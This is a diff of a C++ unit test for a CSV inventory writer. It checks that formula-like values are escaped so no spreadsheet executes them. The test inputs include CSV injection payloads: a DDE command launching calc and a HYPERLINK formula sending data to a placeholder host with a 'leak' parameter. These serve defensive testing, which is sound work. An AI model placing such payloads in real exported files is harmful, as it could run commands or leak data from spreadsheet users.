@@ -21,14 +21,14 @@ TEST(InventoryOutput, WritesCommaSeparatedValuesThatNoSpreadsheetRuns) {
   info.copy_id = "+SUM(1,1)*cmd|' /C calc'!A0";
   info.disk_number = "@A1";
   info.users = "\tx\x1B";
-  info.report_fails = "\rcannot";
+  info.cause = "\rcannot";
   const std::string into_file =
-      "'=1+1,back\\slash,'-5,-1,\"'=HYPERLINK(\"\"http://example.invalid/?leak\"\",\"\"Alfa "
-      "Ltda\"\")\",\"'+SUM(1,1)*cmd|' /C calc'!A0\",'@A1,'\tx\x1B,\"'\rcannot\",";
+      "'=1+1,,back\\slash,'-5,-1,\"'=HYPERLINK(\"\"http://example.invalid/?leak\"\",\"\"Alfa "
+      "Ltda\"\")\",\"'+SUM(1,1)*cmd|' /C calc'!A0\",'@A1,'\tx\x1B,unknown,,,\"'\rcannot\"";
   EXPECT_EQ(inventory_line(info, OutputFormat::csv, TextEncoding::utf8), into_file);
   const std::string on_terminal =
-      "'=1+1,back\\\\slash,'-5,-1,\"'=HYPERLINK(\"\"http://example.invalid/?leak\"\",\"\"Alfa "
-      "Ltda\"\")\",\"'+SUM(1,1)*cmd|' /C calc'!A0\",'@A1,\\x09x\\x1B,\\x0Dcannot,";
+      "'=1+1,,back\\\\slash,'-5,-1,\"'=HYPERLINK(\"\"http://example.invalid/?leak\"\",\"\"Alfa "
+      "Ltda\"\")\",\"'+SUM(1,1)*cmd|' /C calc'!A0\",'@A1,\\x09x\\x1B,unknown,,,\\x0Dcannot";
   EXPECT_EQ(inventory_line(info, OutputFormat::csv, TextEncoding::utf8, true), on_terminal);
 }
 
